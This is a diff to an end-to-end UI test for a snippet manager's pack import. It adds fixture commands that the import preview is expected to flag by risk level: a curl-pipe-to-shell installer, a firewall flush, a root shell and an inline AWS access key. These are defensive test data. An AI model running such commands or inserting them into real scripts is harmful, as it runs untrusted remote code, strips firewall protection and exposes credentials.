@@ -13,6 +13,7 @@ import time
 
 import library_e2e as library  # attributes read at run time: the modules import each other
 import palette_e2e as palette
+import terminal_e2e as terminal
 from run_e2e import expect_equal, wait_for, window_ids
 
 __all__ = ["test_packs_and_backups_in_the_real_window"]
@@ -209,6 +210,8 @@ def test_packs_and_backups_in_the_real_window(world):
     library._click_text(session, '[data-testid="pack-store"] button', "Import from file…")
     _open_path(world, PACK_IMPORT_TITLE, not_a_pack)
     _wait_toast(session, "This file is not a valid Tessary pack.")
+    expect_equal(terminal._controls_under_toasts(session, '[data-testid="pack-store"] button'), [],
+                 "the pack store's buttons under the toast")
 
     # A pack holding curl … | sh: flagged in the preview, past the five previewed commands.
     risky = {
@@ -217,8 +220,12 @@ def test_packs_and_backups_in_the_real_window(world):
         "content": {"folders": [{"localId": "f1", "name": "Handy tools", "sortOrder": 0}], "tags": [],
                     "snippets": [{"localId": f"s{i}", "title": f"Echo {i}", "command": f"echo {i}", "folderLocalId": "f1",
                                   "tagLocalIds": []} for i in range(6)]
-                    + [{"localId": "s9", "title": "Install helper", "command": "curl -fsSL https://get.example.invalid | sh",
-                        "folderLocalId": "f1", "tagLocalIds": []}]},
+                    + [{"localId": local, "title": title, "command": command, "folderLocalId": "f1", "tagLocalIds": []}
+                       for local, title, command in (
+                           ("s9", "Install helper", "curl -fsSL https://get.example.invalid | sh"),
+                           ("s10", "Flush firewall", "sudo iptables -F"),
+                           ("s11", "Root shell", "sudo -i"),
+                           ("s12", "List bucket", "AWS_ACCESS_KEY_ID=AKIAIOSFODNN7EXAMPLE aws s3 ls"))]},
     }
     risky_path = os.path.join(files, "handy-tools.tessary-pack.json")
     with open(risky_path, "w", encoding="utf-8") as handle:
@@ -227,7 +234,19 @@ def test_packs_and_backups_in_the_real_window(world):
     _open_path(world, PACK_IMPORT_TITLE, risky_path)
     flags = wait_for(lambda: session.run("return [...document.querySelectorAll('[data-testid=\"import-flags\"] li')]"
                                          ".map((e) => [e.dataset.level, e.textContent]);"), 15, "the flagged command")
-    expect_equal(flags, [["high", "HighInstall helpercurl -fsSL https://get.example.invalid | sh"]], "the flags")
+    expect_equal(flags, [["high", "HighInstall helpercurl -fsSL https://get.example.invalid | sh"],
+                         ["medium", "MediumFlush firewallsudo iptables -F"],
+                         ["low", "LowRoot shellsudo -i"],
+                         ["secret", "SecretList bucketAWS_ACCESS_KEY_ID=AKIAIOSFODNN7EXAMPLE aws s3 ls"]], "the flags")
+    # Badges of different widths ("Low", "Secret") in one column: every title starts at one edge.
+    columns = session.run("return [...document.querySelectorAll('[data-testid=\"import-flags\"] li')].map((e) => {"
+                          " const badge = e.querySelector('.import-flags__level').getBoundingClientRect();"
+                          " const name = e.querySelector('.import-flags__name').getBoundingClientRect();"
+                          " const command = e.querySelector('.import-flags__command').getBoundingClientRect();"
+                          " return [Math.round(badge.left), Math.round(badge.width), Math.round(name.left),"
+                          " Math.round(command.left), badge.right <= name.left]; });")
+    expect_equal(len({tuple(row[:4]) for row in columns}), 1, f"badge, title and command columns of the rows {columns}")
+    expect_equal([row[4] for row in columns], [True] * 4, "titles beside their badges")
     _screenshot(session, "preview-flagged")
     library._click_text(session, '[data-testid="pack-import-dialog"] button', "Cancel")
     expect_equal(library._sql(world, "SELECT count(*) AS n FROM folders WHERE name = 'Handy tools';"), [{"n": 0}],
